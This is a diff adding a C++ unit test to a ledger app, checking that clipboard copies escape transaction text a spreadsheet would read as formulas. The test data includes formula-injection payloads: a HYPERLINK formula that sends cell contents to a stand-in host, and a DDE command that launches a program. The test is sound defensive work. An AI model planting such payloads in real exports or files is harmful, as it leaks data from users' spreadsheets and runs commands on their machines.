@@ -403,6 +403,39 @@ TEST(RegisterTools, CopyWritesTheShownRowsAsQuotedText) {
     EXPECT_EQ(copied, "Date,Check,Payee,Category,Memo,Amount,Balance,Account\n");
 }
 
+// Texts a statement brought in that a spreadsheet would read as formulas
+// reach the clipboard with an apostrophe inside their quotes, in every text
+// column; dates, amounts and balances stay numbers, and the ledger keeps the
+// texts as they came.
+TEST(RegisterTools, CopyGuardsTextsASpreadsheetWouldReadAsFormulas) {
+    model::Ledger l = basic_ledger();
+    l.accounts[0].name = "@Checking";
+    l.categories.push_back({"-Misc", model::CatKind::Expense});
+    const std::string link = "=HYPERLINK(\"http://x?\"&A1,\"x\")";
+    const std::string cmd = "=cmd|' /C calc'!A0";
+    model::Transaction a = txn(1, 1, day(2026, 3, 14), link, "-Misc", -112.5);
+    a.number = "+1";
+    a.memo = "\tfrom the bank";
+    model::Transaction b = txn(2, 1, day(2026, 3, 15), cmd, "Food", -2);
+    b.memo = "\rsecond";
+    l.transactions = {a, b};
+    auto app = make(l);
+    app->account = 1;
+    std::string copied;
+    app->desktop.set_clipboard = [&](const std::string& text) { copied = text; };
+    app->copy_shown();
+    EXPECT_EQ(copied,
+              "Date,Check,Payee,Category,Memo,Amount,Balance,Account\n"
+              "03/15/2026,\"\",\"'=cmd|' /C calc'!A0\",\"Food\",\"'\rsecond\",-2.00,-14.50,\"'@Checking\"\n"
+              "03/14/2026,\"'+1\",\"'=HYPERLINK(\"\"http://x?\"\"&A1,\"\"x\"\")\",\"'-Misc\",\"'\tfrom the bank\","
+              "-112.50,-12.50,\"'@Checking\"\n");
+    EXPECT_EQ(app->ledger.transactions[0].payee, link);
+    EXPECT_EQ(app->ledger.transactions[0].number, "+1");
+    EXPECT_EQ(app->ledger.transactions[0].category, "-Misc");
+    EXPECT_EQ(app->ledger.transactions[1].payee, cmd);
+    EXPECT_EQ(app->ledger.accounts[0].name, "@Checking");
+}
+
 TEST(RegisterStartup, EditRequestsWorkOnTheShownRows) {
     model::Ledger l = basic_ledger();
     l.transactions.push_back(txn(1, 1, day(2026, 5, 1), "a", "Food", -1));
